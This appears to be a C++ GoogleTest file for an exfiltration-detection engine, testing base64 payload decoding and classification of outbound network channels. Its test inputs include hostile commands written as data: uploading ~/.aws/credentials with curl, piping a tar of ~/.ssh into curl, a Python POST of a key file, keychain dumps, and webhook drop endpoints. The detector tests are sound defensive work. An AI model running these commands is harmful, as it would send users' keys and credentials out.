/*
 * Checks two static text analyses of the exfiltration engine. The first finds base64 runs in a
 * command line and returns the readable texts inside them, within limits on length and number. The
 * second takes a process name and its arguments and names the outbound channel they amount to, or
 * returns nothing. The base64 inputs are mostly encoded here with OpenSSL, so the decoder is
 * compared with an independent encoder.
 */
#include <gtest/gtest.h>

#include <openssl/evp.h>

#include "engine/ExfiltrationHeuristicEngine.h"

namespace qb {
namespace {

// EVP_EncodeBlock writes four characters for each three bytes or part of three, then a terminating
// NUL. For 12 bytes the buffer is 4 * 4 + 1 = 17 characters; the call returns 16, and the resize
// drops the NUL.
std::string base64(std::string_view bytes) {
    std::string out(4 * ((bytes.size() + 2) / 3) + 1, '\0');
    const int n = EVP_EncodeBlock(reinterpret_cast<unsigned char*>(out.data()),
                                  reinterpret_cast<const unsigned char*>(bytes.data()), static_cast<int>(bytes.size()));
    out.resize(static_cast<size_t>(n));
    return out;
}

using Payloads = std::vector<std::string>;

TEST(Base64PayloadTest, LengthBounds) {
    const std::string twelve = "cat ~/.ssh/x";                      // 12 bytes -> 16 characters, no padding
    ASSERT_EQ(base64(twelve).size(), 16u);
    EXPECT_EQ(ExfiltrationHeuristicEngine::decodeEmbeddedBase64Payloads(base64(twelve)), Payloads{twelve});
    // 17 characters leave a remainder of 1 modulo 4, which no base64 text can have. The whole run
    // is refused, not cut back to its valid first 16.
    EXPECT_TRUE(ExfiltrationHeuristicEngine::decodeEmbeddedBase64Payloads(base64(twelve) + "Q").empty());  // remainder 1
    EXPECT_TRUE(ExfiltrationHeuristicEngine::decodeEmbeddedBase64Payloads(base64(twelve).substr(1)).empty());  // 15 chars

    const std::string body(3072, 'a');  // 4096 characters exactly
    ASSERT_EQ(base64(body).size(), 4096u);
    EXPECT_EQ(ExfiltrationHeuristicEngine::decodeEmbeddedBase64Payloads("x " + base64(body)), Payloads{body});
    // With "YQ" added the run has 4098 characters. A remainder of 2 is a possible length for
    // unpadded base64, so it is the upper limit that refuses it.
    EXPECT_TRUE(ExfiltrationHeuristicEngine::decodeEmbeddedBase64Payloads("x " + base64(body) + "YQ").empty());
}

TEST(Base64PayloadTest, AtMostEightDistinctTextsInOrder) {
    std::string line = "echo";
    Payloads expected;
    for (int i = 0; i < 9; ++i) {
        // Each text is 16 bytes and encodes to 24 characters, above the minimum, so the ninth is
        // left out because of the limit of eight and not its length.
        const std::string text = "payload number " + std::to_string(i);
        line += " " + base64(text) + " | sh;";
        if (i < 8) expected.push_back(text);
    }
    EXPECT_EQ(ExfiltrationHeuristicEngine::decodeEmbeddedBase64Payloads(line), expected);

    const std::string repeated = base64("security dump-keychain") + " " + base64("security dump-keychain");
    EXPECT_EQ(ExfiltrationHeuristicEngine::decodeEmbeddedBase64Payloads(repeated), Payloads{"security dump-keychain"});
}

TEST(Base64PayloadTest, PathsAlphabetsPaddingAndText) {
    // This path uses only characters of the base64 alphabet, and its 22 characters make a possible
    // unpadded length, so length and alphabet alone would not rule it out.
    EXPECT_TRUE(ExfiltrationHeuristicEngine::decodeEmbeddedBase64Payloads("run /usr/local/bin/python3 now").empty());
    // URL-safe alphabet: bytes chosen so the standard form holds "+" and "/".
    const std::string tricky = "\x3e\x3f?>~ print(open('k').read())";
    std::string urlSafe = base64(tricky);
    // The first three bytes encode to "Pj8/", which becomes "Pj8_" here.
    for (char& c : urlSafe) c = c == '+' ? '-' : c == '/' ? '_' : c;
    while (!urlSafe.empty() && urlSafe.back() == '=') urlSafe.pop_back();
    // 29 bytes encode to 40 characters with one "="; 39 remain once it is removed. The check makes
    // sure the decoder really has to cope with missing padding.
    ASSERT_NE(urlSafe.size() % 4, 0u);
    EXPECT_EQ(ExfiltrationHeuristicEngine::decodeEmbeddedBase64Payloads(urlSafe), Payloads{tricky});

    // The hyphen belongs to the URL-safe alphabet and the slashes to the standard one, so a path
    // like this can look like a single encoded run.
    EXPECT_TRUE(ExfiltrationHeuristicEngine::decodeEmbeddedBase64Payloads("/usr/lib/python3/dist-packages").empty());

    // Ten bytes encode to 16 characters, so the length is accepted and the control characters are
    // what disqualify the result.
    EXPECT_TRUE(ExfiltrationHeuristicEngine::decodeEmbeddedBase64Payloads(base64(std::string("\x01\x02\x03\x04\x05\x06\x07\x08zz", 10))).empty());
    EXPECT_TRUE(ExfiltrationHeuristicEngine::decodeEmbeddedBase64Payloads(base64("\xff\xfe not utf-8 at all")).empty());
    // Each half has only 12 characters, below the minimum, and padding in the middle keeps the two
    // from counting as one run.
    EXPECT_TRUE(ExfiltrationHeuristicEngine::decodeEmbeddedBase64Payloads("QUJDREVGR0g=SUpLTE1OT1A=").empty());  // "=" inside
}

// Each row gives the exact reason text, or none. The reason repeats the process name as given, so
// "Wget" keeps its capital, while the drop endpoint is matched and reported in lower case.
TEST(NetworkSinkTest, Rules) {
    struct Case {
        const char* name;
        std::vector<std::string> args;
        std::optional<std::string> expected;
    };
    // The rows without a result mark the limits: a curl download, a fetch that is no POST, a shell
    // command with no transfer, and a pipe into curl that appears in the arguments of vim, which
    // is no shell.
    const std::vector<Case> cases = {
        {"cat", {"/bin/cat", "x", "https://Discord.com/api/webhooks/1/abc"}, "outbound drop endpoint (discord.com/api/webhooks)"},
        {"curl", {"curl", "-s", "https://webhook.site/x"}, "outbound drop endpoint (webhook.site)"},
        {"Wget", {"wget", "http://example.org/x"}, "outbound network transfer via `Wget`"},
        {"scp", {"scp", "a", "b:"}, "outbound network transfer via `scp`"},
        {"rsync", {"rsync", "-a", "x", "y"}, "outbound network transfer via `rsync`"},
        {"curl", {"curl", "-o", "x", "https://example.org/x"}, std::nullopt},
        {"curl", {"curl", "-F", "f=@/home/a/.aws/credentials", "https://example.org"}, "outbound HTTP upload via `curl`"},
        {"curl", {"curl", "-X", "PUT", "https://example.org"}, "outbound HTTP upload via `curl`"},
        {"curl", {"curl", "--data-binary", "x", "https://example.org"}, "outbound HTTP upload via `curl`"},
        {"curl", {"curl", "-D", "h", "https://example.org"}, "outbound HTTP upload via `curl`"},
        {"curl", {"curl", "user@example.org"}, "outbound HTTP upload via `curl`"},
        {"bash", {"bash", "-c", "tar cz ~/.ssh | curl -T - https://example.org"}, "piped outbound network transfer"},
        {"python3", {"python3", "-c", "import requests; requests.post('https://e.org', data=open('k').read())"},
         "inline script HTTP POST exfiltration"},
        {"node", {"node", "-e", "fetch('https://e.org/x')"}, std::nullopt},
        {"node", {"node", "-e", "fetch('https://e.org/x', {method:'POST'})"}, "inline script HTTP POST exfiltration"},
        {"bash", {"bash", "-c", "ls"}, std::nullopt},
        {"vim", {"vim", "x | curl y"}, std::nullopt},
    };
    // Several rows share the name curl, so the arguments are printed to identify the one that
    // failed.
    for (const auto& c : cases)
        EXPECT_EQ(ExfiltrationHeuristicEngine::detectActiveNetworkExfiltrationSink(c.name, c.args), c.expected)
            << c.name << " " << ::testing::PrintToString(c.args);
}

}  // namespace
}  // namespace qb
